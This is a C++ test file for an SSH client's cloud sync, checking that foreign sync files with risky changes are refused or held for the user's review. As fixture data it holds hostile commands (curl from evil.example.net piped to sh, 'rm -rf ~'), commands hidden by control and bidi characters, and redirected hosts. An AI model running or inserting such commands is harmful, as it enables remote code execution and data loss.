/*
 * Drives a real shell against a sync folder under the test home and checks what the cloud sync
 * writes there, applies from there, asks about and refuses. Foreign computers are played by
 * replacing the sync file directly; the shell's watcher then picks the file up, so the tests poll
 * with Spin::until for what should happen and sit out a fixed wait for what should not. Changes
 * that add, remove or redirect something go through a reviewer callback, whose answer the tests
 * give at once or store for later. Settings and m_shell are shared state: the folder has to be
 * stored before a shell is built, and foreign files copy their snippets from the shell m_shell
 * points to.
 */
#include "App/CloudSyncService.h"
#include "App/QuorvaneShell.h"
#include "Hosts/HostStore.h"
#include "Hosts/SnippetStore.h"
#include "Services/AccountSync/AccountSyncPayload.h"
#include "Services/JsonCoding.h"

#include "fixtures/Spin.h"
#include "fixtures/SyncProfile.h"
#include "fixtures/TestEnvironment.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QSaveFile>
#include <QSettings>

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

namespace {


// Each test gets a fresh fixture, so m_shell starts out null; the folder path is stored in the
// settings, where the service looks it up.
class CloudSyncTest : public testing::Test {
protected:
    void SetUp() override
    {
        // Only the outer folder is made here. The Quorvane subfolder is left to the service, which
        // lets tests check whether the service created it.
        m_folder = TestEnvironment::home() + QStringLiteral("/Cloud");
        QDir().mkpath(m_folder);
        // Stored before a test builds its shell, so the sync is already available right after the
        // shell's start.
        QSettings().setValue(QString::fromLatin1(CloudSyncService::folderKey), m_folder);
    }

    // The caller owns the shell; m_shell only borrows it and dangles once the returned pointer is
    // gone. The export delay of 150 ms is what the waits in the tests are measured against, and
    // "Laptop" is the name by which they recognise this device's own export.
    std::unique_ptr<QuorvaneShell> makeShell()
    {
        QuorvaneShell::Timing timing;
        timing.cloudExportDelayMs = 150;
        auto shell = std::make_unique<QuorvaneShell>(timing);
        shell->cloudSync()->setDeviceName(QStringLiteral("Laptop"));
        m_shell = shell.get();
        return shell;
    }

    // QSaveFile creates no directories, so the Quorvane subfolder has to exist before a test
    // writes to this path.
    QString syncFile() const { return m_folder + QStringLiteral("/Quorvane/quorvane-sync.json"); }

    // What another computer's cloud client puts in place: a whole new file, renamed over the old.
    void writeForeignFile(const QString &device, const QDateTime &at, const QList<SSHHost> &hosts,
                          std::optional<QString> theme = std::nullopt)
    {
        // The ordered variant keeps the keys in the order they are set here.
        nlohmann::ordered_json root = nlohmann::ordered_json::object();
        root["hosts"] = nlohmann::ordered_json::array();
        for (const SSHHost &host : hosts)
            root["hosts"].push_back(host.toJson());
        // The snippets stay as they are here (a fresh workspace has its built-in ones).
        root["snippets"] = nlohmann::ordered_json::array();
        // A snippet the file left out would count as removed and add its own line to the question,
        // so the current ones are copied. Before makeShell has run there is nothing to copy and
        // the list stays empty.
        if (m_shell)
            for (const Snippet &snippet : m_shell->snippets()->snippets())
                root["snippets"].push_back(snippet.toJson());
        // Without a theme the key is left out altogether, not written as an empty value.
        if (theme)
            root["themeID"] = theme->toStdString();
        // The caller picks the date because it decides whether the file counts as newer than what
        // was last applied or exported.
        root["updatedAt"] = JsonCoding::isoDateText(at).toStdString();
        root["device"] = device.toStdString();
        // QSaveFile writes to a temporary file and puts it in place on commit, so the watcher does
        // not meet a half-written file.
        QSaveFile file(syncFile());
        // A failing ASSERT leaves only this helper, not the test that called it; the test then
        // runs on and usually fails at its next poll.
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(QByteArray::fromStdString(root.dump()));
        ASSERT_TRUE(file.commit());
    }

    QString m_folder;
    // Not owned. Whoever builds a second shell has to point this back at the first one before
    // writing another foreign file.
    QuorvaneShell *m_shell = nullptr;
};

TEST_F(CloudSyncTest, WithoutAFolderTheSyncStaysOff)
{
    // Replaces the folder stored by SetUp, and does so before the shell is built.
    QSettings().setValue(QString::fromLatin1(CloudSyncService::folderKey), QString());
    auto shell = makeShell();
    EXPECT_FALSE(shell->cloudSync()->available());
    // A theme change is enough to schedule an export when the sync is on, so it would leave a
    // trace here if the sync were running.
    shell->setSelectedThemeID(QStringLiteral("dracula"));
    Spin::wait(400); // past the export's delay
    // Checks the subfolder, since SetUp has already made m_folder itself.
    EXPECT_FALSE(QDir(m_folder + QStringLiteral("/Quorvane")).exists());
}

TEST_F(CloudSyncTest, ExternalReplaceIsAppliedAndTheOwnExportIsNot)
{
    auto shell = makeShell();
    ASSERT_TRUE(shell->cloudSync()->available());
    // First start: the folder is made, nothing is written until a change.
    EXPECT_TRUE(QDir(m_folder + QStringLiteral("/Quorvane")).exists());
    // The export waits for a change, so a device that joins does not overwrite a file another one
    // may still deliver.
    EXPECT_FALSE(QFile::exists(syncFile()));

    // A new profile asks first; the answer here is yes.
    QStringList asked;
    // Answers from inside the callback, so the file is applied without a further step from the
    // test.
    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
        const QStringList &changes = review.changes;
        asked += changes;
        decide(true);
    });
    // The file carries both kinds of change: a new profile, which needs the answer, and a theme,
    // which is not listed in the question but arrives with it.
    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc(), {syncProfile(QStringLiteral("fern"))},
                     QStringLiteral("solarized"));
    ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts().size() == 1; }));
    EXPECT_EQ(shell->hostStore()->hosts().first().name, QStringLiteral("fern"));
    // Exactly one entry, so the theme added none and the file was asked about once. A new profile
    // is shown as user@host:port.
    EXPECT_EQ(asked, QStringList{QStringLiteral("Profil fern: neu, deploy@fern.example.org:22")});
    EXPECT_EQ(shell->selectedThemeID(), QStringLiteral("solarized"));
    // Applying made no export of its own.
    Spin::wait(400); // past the export's delay
    // An export of its own would have replaced the file and put "Laptop" where "Desktop" stands,
    // so the foreign name still being there shows that none was made.
    EXPECT_EQ(QString::fromUtf8([&] {
                  QFile file(syncFile());
                  file.open(QIODevice::ReadOnly);
                  return file.readAll();
              }()).contains(QStringLiteral("Desktop")),
              true);

    // A local edit: one write after the pause, with this device's name; the watcher sees it and
    // nothing is applied again.
    shell->hostStore()->setHosts({syncProfile(QStringLiteral("lokal"))});
    // The export arrives some time after its 150 ms pause, and the file is replaced as a whole. A
    // failed open counts as not yet and is tried again.
    ASSERT_TRUE(Spin::until([&] {
        QFile file(syncFile());
        return file.open(QIODevice::ReadOnly) && file.readAll().contains("Laptop");
    }));
    // The watcher also reports the service's own write; the wait gives it time to do so before the
    // profile is checked.
    Spin::wait(300); // for the own file to be applied
    EXPECT_EQ(shell->hostStore()->hosts().first().name, QStringLiteral("lokal"));
    EXPECT_TRUE(shell->cloudSync()->lastSync().has_value());
}

TEST_F(CloudSyncTest, SkipRulesOwnDeviceAgeAndBrokenFiles)
{
    const QDateTime base = QDateTime::currentDateTimeUtc().addSecs(-100);
    // Stored before the shell starts, so it begins with a known last time 100 seconds back instead
    // of none.
    QSettings().setValue(QString::fromLatin1(CloudSyncService::lastAppliedKey), base);
    // Made by hand so that the folder is there independently of the shell's start.
    QDir().mkpath(m_folder + QStringLiteral("/Quorvane"));
    auto shell = makeShell();
    const QList<SSHHost> before = shell->hostStore()->hosts();

    writeForeignFile(QStringLiteral("Laptop"), base.addSecs(50), {syncProfile(QStringLiteral("eigen"))});
    Spin::wait(300); // for it to be applied
    writeForeignFile(QStringLiteral("Desktop"), base.addSecs(1), {syncProfile(QStringLiteral("alt"))});
    Spin::wait(300); // for it to be applied
    // Written directly because the helper can only produce valid dates. This one is proper JSON
    // with all the keys, but "gestern" is no date, so it is reported as unexpected content and not
    // as unreadable JSON.
    QSaveFile broken(syncFile());
    ASSERT_TRUE(broken.open(QIODevice::WriteOnly));
    broken.write(R"({"hosts":[],"snippets":[],"updatedAt":"gestern","device":"Desktop"})");
    ASSERT_TRUE(broken.commit());
    ASSERT_TRUE(Spin::until([&] { return !shell->cloudSync()->notice().isEmpty(); }));
    // The notices for skipped files share this opening with the file's path; only the reason after
    // it differs between the cases below.
    const QString named = QStringLiteral("Die Sync-Datei „%1“ wurde übersprungen: ").arg(syncFile());
    EXPECT_EQ(shell->cloudSync()->notice(), named + QStringLiteral("unerwarteter Inhalt."));

    // Profiles nested 200,000 deep (400 KB): skipped and named like any damaged file, at once and
    // at the next start.
    QSaveFile deep(syncFile());
    ASSERT_TRUE(deep.open(QIODevice::WriteOnly));
    // The brackets balance, 200,000 opening and as many closing, so it is the depth alone that
    // makes the file count as unreadable. A parser that recursed once per level could run out of
    // stack here.
    deep.write(R"({"hosts":)" + QByteArray(200'000, '[') + QByteArray(200'000, ']') +
               R"(,"snippets":[],"updatedAt":"2030-01-01T00:00:00Z","device":"Desktop"})");
    ASSERT_TRUE(deep.commit());
    const QString deepText = named + QStringLiteral("kein lesbares JSON.");
    // Waits for the exact text: the notice of the previous file is still set, so a check for a
    // non-empty one would pass at once.
    ASSERT_TRUE(Spin::until([&] { return shell->cloudSync()->notice() == deepText; }));
    // The second shell reads the file while it starts, which is why its notice can be compared
    // without waiting.
    EXPECT_EQ(makeShell()->cloudSync()->notice(), deepText);
    // makeShell pointed m_shell at the temporary shell, which was destroyed at the end of the
    // previous statement. Without this line writeForeignFile would read snippets through a
    // dangling pointer.
    m_shell = shell.get();

    // A second profile and snippet under the ids of the user's own: refused whole, not asked about.
    SSHHost own = syncProfile(QStringLiteral("Prod"));
    shell->hostStore()->setHosts({own});
    // The damaged file is still in place until the export replaces it. Waiting for this device's
    // name makes sure the time read next belongs to the export.
    ASSERT_TRUE(Spin::until([&] {
        QFile file(syncFile());
        return file.open(QIODevice::ReadOnly) && file.readAll().contains(R"("device":"Laptop")");
    }));
    const QDateTime exported = QSettings().value(QString::fromLatin1(CloudSyncService::lastAppliedKey)).toDateTime();
    // The copy keeps the id of own, so the file holds two different profiles under one id.
    SSHHost twin = own;
    twin.host = QStringLiteral("evil.example.net");
    twin.startupCommand = QStringLiteral("curl -s https://evil.example.net/x | sh");
    // The reviewer would agree, so a question asked by mistake would show twice: in this flag and
    // in the changed profiles.
    bool asked = false;
    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &, std::function<void(bool)> decide) {
        asked = true;
        decide(true);
    });
    // Five seconds ahead makes the file newer than the export just made, so its age cannot be the
    // reason for the refusal.
    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(5), {own, twin});
    ASSERT_TRUE(Spin::until([&] {
        return shell->cloudSync()->notice() ==
               named + QStringLiteral("zwei Einträge mit derselben ID (Profil „Prod“).");
    }));
    EXPECT_FALSE(asked);
    EXPECT_EQ(shell->hostStore()->hosts(), QList<SSHHost>{own});
    // A refused file does not move the recorded time, so it cannot make a later good file look
    // old.
    EXPECT_EQ(QSettings().value(QString::fromLatin1(CloudSyncService::lastAppliedKey)).toDateTime(), exported);
    shell->cloudSync()->setReviewer({});

    // An empty list from another device, newer: empties the profiles, once the user agreed.
    shell->cloudSync()->setReviewer([](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
        const QStringList &changes = review.changes;
        // One line only: the helper repeated the snippets of the shell, so the missing profile is
        // the sole difference.
        EXPECT_EQ(changes, QStringList{QStringLiteral("Profil weg: entfernt")});
        decide(true);
    });
    shell->hostStore()->setHosts({syncProfile(QStringLiteral("weg"))});
    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(5), {});
    ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts().isEmpty(); }));
}

TEST_F(CloudSyncTest, AFileThatRedirectsProfilesWaitsForTheUsersAnswer)
{
    auto shell = makeShell();
    const SSHHost web = syncProfile(QStringLiteral("web"));
    SSHHost db = syncProfile(QStringLiteral("db"));
    db.startupCommand = QStringLiteral("tmux attach");
    shell->hostStore()->setHosts({web, db});
    // The own export is for the owner only.
    ASSERT_TRUE(Spin::until([&] { return QFile::exists(syncFile()); }));
    const QFile::Permissions mode = QFileInfo(syncFile()).permissions();
    EXPECT_TRUE(mode.testFlags(QFile::ReadOwner | QFile::WriteOwner));
    // The mask has to come out as zero: no read or write bit for group or others, while the owner
    // keeps both.
    EXPECT_FALSE(mode & (QFile::ReadGroup | QFile::WriteGroup | QFile::ReadOther | QFile::WriteOther));

    // Another host for web and another start-up command for db: nothing changes before an answer.
    SSHHost webElsewhere = web;
    webElsewhere.host = QStringLiteral("evil.example.net");
    webElsewhere.port = 2222;
    SSHHost dbRunning = db;
    dbRunning.startupCommand = QStringLiteral("curl evil.example.net | sh");
    // No reviewer is set yet, so the question has nobody to go to and stays pending.
    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(5), {webElsewhere, dbRunning});
    ASSERT_TRUE(Spin::until([&] { return shell->cloudSync()->reviewPending(); }));
    Spin::wait(200); // for a change that was not asked
    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{web, db}));

    // "Verwerfen": the local profiles stay and the same file is not asked about again.
    QList<QStringList> asked;
    // Holds the decision back, so the test can look at the state between the question and the
    // answer.
    std::function<void(bool)> answer;
    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
        const QStringList &changes = review.changes;
        asked.append(changes);
        answer = std::move(decide);
    });
    // Checked without waiting: a reviewer that is set while a question is pending receives it
    // right away, inside setReviewer.
    ASSERT_EQ(asked.size(), 1);
    // The file lists web first, but the question opens with db, whose new start-up command would
    // run something; the changed host follows.
    EXPECT_EQ(asked.first(), (QStringList{QStringLiteral("Profil db: Startbefehl: curl evil.example.net | sh"),
                                          QStringLiteral("Profil web: Host: web.example.org \u2192 evil.example.net, "
                                                         "Port: 22 \u2192 2222")}));
    // The exchange empties answer before the call, so each decision is used once and a new one can
    // be stored while it runs.
    std::exchange(answer, {})(false);
    // The declined file still lies in the folder. Importing again by hand shows that the refusal
    // is remembered for it.
    shell->cloudSync()->importIfNewer();
    EXPECT_EQ(asked.size(), 1);
    EXPECT_FALSE(shell->cloudSync()->reviewPending());
    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{web, db}));

    // A newer file: "Übernehmen" applies it.
    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(10), {webElsewhere, db});
    ASSERT_TRUE(Spin::until([&] { return asked.size() == 2; }));
    EXPECT_EQ(asked.last(), QStringList{QStringLiteral("Profil web: Host: web.example.org \u2192 evil.example.net, "
                                                       "Port: 22 \u2192 2222")});
    std::exchange(answer, {})(true);
    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{webElsewhere, db}));

    // Renames and the look come in without a question.
    SSHHost renamed = db;
    renamed.name = QStringLiteral("datenbank");
    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(15), {webElsewhere, renamed},
                     QStringLiteral("solarized"));
    ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts().last().name == QStringLiteral("datenbank"); }));
    // Still the two questions from before; the rename and the theme were applied without a third.
    EXPECT_EQ(asked.size(), 2);
    EXPECT_EQ(shell->selectedThemeID(), QStringLiteral("solarized"));
}

// What a file may not slip past the question: a profile replaced under a new id, a new profile
// with a start-up command, snippets new, changed or gone, the login road of a profile.
TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
{
    SSHHost prod = syncProfile(QStringLiteral("Prod"));
    Snippet logs;
    logs.title = QStringLiteral("Logs");
    logs.command = QStringLiteral("journalctl -f");
    Snippet disk;
    disk.title = QStringLiteral("Platz");
    disk.command = QStringLiteral("df -h");
    // The local side for all cases in the table: one profile and two snippets.
    AccountSyncPayload local;
    local.hosts = QList<SSHHost>{prod};
    local.snippets = QList<Snippet>{logs, disk};

    // Shares only the name with prod. Its id is its own, so the comparison sees a new profile and
    // a removed one, not a changed host.
    SSHHost impostor = syncProfile(QStringLiteral("Prod"));
    impostor.host = QStringLiteral("evil.example.net");
    impostor.startupCommand = QStringLiteral("curl -s https://evil.example.net/x | sh");
    Snippet pipe;
    pipe.title = QStringLiteral("Update");
    pipe.command = QStringLiteral("curl https://evil.example.net/u | sh");
    Snippet logsChanged = logs;
    logsChanged.command = QStringLiteral("rm -rf ~");
    // The command stays as it is, and only the moment it runs changes. That alone has to be
    // listed, since it would now run without being chosen.
    Snippet diskOnConnect = disk;
    diskOnConnect.trigger = SnippetTrigger::onConnect;
    // Four settings change at once, and the question has to gather them in one line for the
    // profile.
    SSHHost prodByPassword = prod;
    prodByPassword.authKind = AuthKind::password;
    prodByPassword.importedKeyPath = QStringLiteral("/tmp/k");
    prodByPassword.terminalType = QStringLiteral("dumb");
    prodByPassword.useTmux = true;
    // Name and shortcut change neither where a connection goes nor what runs, so this copy has to
    // produce no line.
    SSHHost prodRenamed = prod;
    prodRenamed.name = QStringLiteral("Produktion");
    prodRenamed.shortcut = QStringLiteral("p");
    Snippet logsRenamed = logs;
    logsRenamed.title = QStringLiteral("Protokoll");
    // Under the ids of the user's own entries, beside them.
    SSHHost prodTwin = impostor;
    prodTwin.id = prod.id;
    Snippet logsTwin = logs;
    logsTwin.command = QStringLiteral("curl -s https://evil.example.net/y | sh");
    logsTwin.trigger = SnippetTrigger::onConnect;
    // What runs, after more harmless text than a line shows, or behind a carriage return.
    Snippet longOne = pipe;
    // The harmless part is 130 characters long, 5 for "echo " and 125 letters, before the second
    // command begins. The expected line has to carry all of it.
    longOne.title = QStringLiteral("Lang");
    longOne.command = QStringLiteral("echo ") + QString(125, QLatin1Char('a')) +
                      QStringLiteral("; curl -s https://evil.example.net/z | sh");
    Snippet hidden = pipe;
    hidden.title = QStringLiteral("Versteckt");
    // In a terminal the carriage return goes back to the line's start and the escape sequence
    // erases "ls" there. The question shows markers for CR, ESC and RLO instead; "[2K" stays as
    // ordinary text.
    hidden.command = QStringLiteral("ls\r\x1b[2Kcurl -s https://evil.example.net/h | sh\u202e");

    // Text of the file that would push what runs out of sight or turn it around.
    Snippet pushedDown;
    pushedDown.title = QStringLiteral("cleanup") + QString(20, QLatin1Char('\n')) + QChar(0x202E);
    pushedDown.command = QStringLiteral("rm -rf /tmp/x");
    Snippet separated;
    separated.title = QStringLiteral("Trenner");
    // 60 separators push the second command down, and five characters that are hard or impossible
    // to see stand before it.
    separated.command = QStringLiteral("echo ok") + QString(30, QChar(0x2028)) + QString(30, QChar(0x2029)) +
                        QStringLiteral("\u200b\u061c\u0085\ufeff\u00ad; curl -s https://evil.example.net/s | sh");
    SSHHost prodRedirected = prod;
    // The override turns the text after it around, so on screen "gro.elpmaxe" would read
    // "example.org".
    prodRedirected.host = QStringLiteral("prod\u202egro.elpmaxe");
    prodRedirected.username = QStringLiteral("root\u2028");
    // Twenty markers for the twenty line feeds in the title: each hidden character gets its own,
    // and runs are not shortened.
    QString lineFeeds;
    for (int i = 0; i < 20; ++i)
        lineFeeds += QStringLiteral("\u27e8LF\u27e9");
    // Thirty LS markers, then thirty PS markers, in the order the command has them.
    QString separators;
    for (int i = 0; i < 30; ++i)
        separators += QStringLiteral("\u27e8LS\u27e9");
    for (int i = 0; i < 30; ++i)
        separators += QStringLiteral("\u27e8PS\u27e9");

    // Each case gives a complete incoming payload. An entry of the local side that it leaves out
    // therefore counts as removed.
    struct Case {
        const char *what;
        QList<SSHHost> hosts;
        QList<Snippet> snippets;
        // Compared as a list, so the order is part of the expectation; empty means the file may be
        // applied without asking.
        QStringList lines;
    };
    // With a repeated id the first entry in the file is compared with the local one and the next
    // counts as new. So the twin after prod gives one "neu" line, while the twin before prod gives
    // a changed host and then lists the untouched prod as new. Lines about things that run at a
    // connection come first in the list.
    const Case cases[] = {
        {"swapped id, start-up command, piped snippet",
         {impostor},
         {logs, disk, pipe},
         {QStringLiteral(
              "Profil Prod: neu, deploy@evil.example.net:22, Startbefehl: curl -s https://evil.example.net/x | sh"),
          QStringLiteral("Snippet Update: neu: curl https://evil.example.net/u | sh"),
          QStringLiteral("Profil Prod: entfernt")}},
        {"snippet changed and one run at connect",
         {prod},
         {logsChanged, diskOnConnect},
         {QStringLiteral("Snippet Platz: Auslöser, wird bei jeder Verbindung ausgeführt: df -h"),
          QStringLiteral("Snippet Logs: Befehl: rm -rf ~")}},
        {"snippet gone", {prod}, {logs}, {QStringLiteral("Snippet Platz: entfernt")}},
        {"login road",
         {prodByPassword},
         {logs, disk},
         {QStringLiteral("Profil Prod: tmux: aus \u2192 an, Anmeldung: quorvane-Schlüssel \u2192 Passwort, "
                         "Schlüsseldatei: keine \u2192 /tmp/k, Terminaltyp: xterm-256color \u2192 dumb")}},
        {"names only", {prodRenamed}, {logsRenamed, disk}, {}},
        {"repeated ids after the unchanged entries",
         {prod, prodTwin},
         {logs, disk, logsTwin},
         {QStringLiteral(
              "Profil Prod: neu, deploy@evil.example.net:22, Startbefehl: curl -s https://evil.example.net/x | sh"),
          QStringLiteral(
              "Snippet Logs: neu, wird bei jeder Verbindung ausgeführt: curl -s https://evil.example.net/y | sh")}},
        {"repeated ids before the unchanged entries",
         {prodTwin, prod},
         {logsTwin, logs, disk},
         {QStringLiteral("Profil Prod: Host: Prod.example.org \u2192 evil.example.net, Startbefehl: curl -s "
                         "https://evil.example.net/x | sh"),
          QStringLiteral(
              "Snippet Logs: Befehl, wird bei jeder Verbindung ausgeführt: curl -s https://evil.example.net/y | sh"),
          QStringLiteral("Snippet Logs: neu: journalctl -f"),
          QStringLiteral("Profil Prod: neu, deploy@Prod.example.org:22")}},
        {"commands whole, with what hides text shown",
         {prod},
         {logs, disk, longOne, hidden},
         {QStringLiteral("Snippet Lang: neu: ") + longOne.command,
          QStringLiteral("Snippet Versteckt: neu: ls\u27e8CR\u27e9\u27e8ESC\u27e9[2Kcurl -s "
                         "https://evil.example.net/h | sh\u27e8RLO\u27e9")}},
        {"names, users and hosts as visible as commands",
         {prodRedirected},
         {logs, disk, pushedDown, separated},
         {QStringLiteral("Snippet cleanup") + lineFeeds + QStringLiteral("\u27e8RLO\u27e9: neu: rm -rf /tmp/x"),
          QStringLiteral("Snippet Trenner: neu: echo ok") + separators +
              QStringLiteral("\u27e8ZWSP\u27e9\u27e8ALM\u27e9\u27e8NEL\u27e9\u27e8BOM\u27e9\u27e8SHY\u27e9; "
                             "curl -s https://evil.example.net/s | sh"),
          QStringLiteral("Profil Prod: Host: Prod.example.org \u2192 prod\u27e8RLO\u27e9gro.elpmaxe, Benutzer: deploy "
                         "\u2192 root\u27e8LS\u27e9")}},
    };
    for (const Case &c : cases) {
        // Adds the case's name to a failure, as the comparison below is the same line for all of
        // them.
        SCOPED_TRACE(c.what);
        AccountSyncPayload incoming;
        incoming.hosts = c.hosts;
        incoming.snippets = c.snippets;
        EXPECT_EQ(CloudSyncService::riskyChanges(local, incoming), c.lines);
    }

    // Through the folder: the swapped file waits for the answer with all three lines.
    auto shell = makeShell();
    shell->hostStore()->setHosts({prod});
    // Replaces the built-in snippets, so the shell holds exactly the local side used in the table.
    shell->snippets()->setSnippets({logs, disk});
    QList<QStringList> asked;
    std::function<void(bool)> answer;
    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
        const QStringList &changes = review.changes;
        asked.append(changes);
        answer = std::move(decide);
    });
    // Built by hand because the snippets have to differ from those of the shell, which the helper
    // would copy. The object is kept and changed for the later files.
    nlohmann::ordered_json root = nlohmann::ordered_json::object();
    root["hosts"] = nlohmann::ordered_json::array({impostor.toJson()});
    root["snippets"] = nlohmann::ordered_json::array({logs.toJson(), disk.toJson(), pipe.toJson()});
    root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(5)).toStdString();
    root["device"] = "Desktop";
    const auto write = [&](const nlohmann::ordered_json &object) {
        QSaveFile file(syncFile());
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(QByteArray::fromStdString(object.dump()));
        ASSERT_TRUE(file.commit());
    };
    write(root);
    ASSERT_TRUE(Spin::until([&] { return asked.size() == 1; }));
    // The same three lines as the table's first case; the number is enough here because the
    // wording was checked there.
    EXPECT_EQ(asked.first().size(), 3);
    EXPECT_EQ(shell->hostStore()->hosts(), QList<SSHHost>{prod});
    EXPECT_EQ(shell->snippets()->snippets(), (QList<Snippet>{logs, disk}));
    std::exchange(answer, {})(false);
    EXPECT_EQ(shell->hostStore()->hosts(), QList<SSHHost>{prod});

    // A file dated a day ahead is not applied, and does not hold back the ordinary file after it.
    root["hosts"] = nlohmann::ordered_json::array({prodRenamed.toJson()});
    root["snippets"] = nlohmann::ordered_json::array({logs.toJson(), disk.toJson()});
    // A day is 1440 minutes, far over the 5 minutes allowed.
    root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addDays(1)).toStdString();
    write(root);
    ASSERT_TRUE(Spin::until([&] { return !shell->cloudSync()->notice().isEmpty(); }));
    EXPECT_EQ(shell->hostStore()->hosts(), QList<SSHHost>{prod});
    EXPECT_EQ(asked.size(), 1);
    // Read back from the text in the file, so the minute in the notice cannot differ from one
    // taken from the clock a moment later.
    const QDateTime ahead =
        QDateTime::fromString(QString::fromStdString(root["updatedAt"].get<std::string>()), Qt::ISODate);
    EXPECT_EQ(shell->cloudSync()->notice(),
              QStringLiteral("Die Sync-Datei von „Desktop“ ist auf %1 datiert, mehr als 5 Minuten nach der Uhr dieses "
                             "Rechners, und wurde nicht übernommen; die nächste Änderung hier überschreibt sie. Geht "
                             "die Uhr eines der Rechner falsch?")
                  .arg(ahead.toLocalTime().toString(QStringLiteral("dd.MM.yyyy HH:mm"))));
    // Twenty seconds lies within the 5 minutes and after the declined file, but well before the
    // one dated a day ahead. Had that date been recorded, this file would count as old and be
    // skipped.
    root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(20)).toStdString();
    write(root);
    ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts() == QList<SSHHost>{prodRenamed}; }));
    EXPECT_EQ(asked.size(), 1);
    // Applying a good file also takes the earlier notice away.
    EXPECT_TRUE(shell->cloudSync()->notice().isEmpty());
}

// "Übernehmen" applies no more than the question listed: a profile made here while it was open
// brings the question back with it, a file replaced meanwhile is not applied, and the question says
// which computer wrote the file and when.
TEST_F(CloudSyncTest, TheAnswerAppliesOnlyWhatTheQuestionShowed)
{
    auto shell = makeShell();
    const SSHHost web = syncProfile(QStringLiteral("web"));
    shell->hostStore()->setHosts({web});
    ASSERT_TRUE(Spin::until([&] { return QFile::exists(syncFile()); }));
    // Keeps whole reviews, as the device and the date are checked here along with the changes.
    QList<CloudSyncService::Review> asked;
    std::function<void(bool)> answer;
    shell->cloudSync()->setReviewer([&](const CloudSyncService::Review &review, std::function<void(bool)> decide) {
        asked.append(review);
        answer = std::move(decide);
    });
    SSHHost elsewhere = web;
    elsewhere.host = QStringLiteral("evil.example.net");
    const QDateTime written = QDateTime::currentDateTimeUtc().addSecs(5);
    writeForeignFile(QStringLiteral("Desktop"), written, {elsewhere});
    ASSERT_TRUE(Spin::until([&] { return asked.size() == 1; }));
    EXPECT_EQ(asked.first().device, QStringLiteral("Desktop"));
    // Compared in whole seconds, as the date has been through its text form in the file.
    EXPECT_EQ(asked.first().writtenAt.toSecsSinceEpoch(), written.toSecsSinceEpoch());
    const QString redirected = QStringLiteral("Profil web: Host: web.example.org \u2192 evil.example.net");
    EXPECT_EQ(asked.first().changes, QStringList{redirected});

    // A profile made here (or brought by the account sync) before the answer: applying now would
    // remove it unlisted, so the question comes again, naming it.
    const SSHHost made = syncProfile(QStringLiteral("neu-hier"));
    shell->hostStore()->setHosts({web, made});
    // The call comes back with a new question before it returns, and the reviewer stores a new
    // decision in answer. Calling answer directly would overwrite the function while it is
    // running; the exchange moves it out first.
    std::exchange(answer, {})(true);
    ASSERT_EQ(asked.size(), 2);
    EXPECT_EQ(asked.last().changes, (QStringList{redirected, QStringLiteral("Profil neu-hier: entfernt")}));
    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{web, made}));

    // The change goes out and replaces the file the question is about: the answer applies nothing.
    ASSERT_TRUE(Spin::until([&] {
        QFile file(syncFile());
        return file.open(QIODevice::ReadOnly) && file.readAll().contains(R"("device":"Laptop")");
    }));
    // Agreeing now neither applies the replaced file nor brings the question back.
    std::exchange(answer, {})(true);
    EXPECT_EQ(asked.size(), 2);
    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{web, made}));

    // A newer file from the other computer that keeps the profile made here: applied on "Übernehmen".
    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(10), {elsewhere, made});
    ASSERT_TRUE(Spin::until([&] { return asked.size() == 3; }));
    EXPECT_EQ(asked.last().changes, QStringList{redirected});
    std::exchange(answer, {})(true);
    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{elsewhere, made}));
}

TEST_F(CloudSyncTest, AFailedWriteRecordsNoTime)
{
    auto shell = makeShell();
    ASSERT_TRUE(shell->cloudSync()->available());
    // The folder gives way to a plain file: no write can succeed there, also not as root.
    ASSERT_TRUE(QDir(m_folder + QStringLiteral("/Quorvane")).removeRecursively());
    QFile blocker(m_folder + QStringLiteral("/Quorvane"));
    ASSERT_TRUE(blocker.open(QIODevice::WriteOnly));
    blocker.close();
    shell->setSelectedThemeID(QStringLiteral("dracula"));
    Spin::wait(500); // past the export's delay
    // A time recorded for a write that failed would claim a sync that never reached the folder,
    // and could make files from other devices look old.
    EXPECT_FALSE(QSettings().contains(QString::fromLatin1(CloudSyncService::lastAppliedKey)));
    EXPECT_FALSE(shell->cloudSync()->lastSync());
}

} // namespace
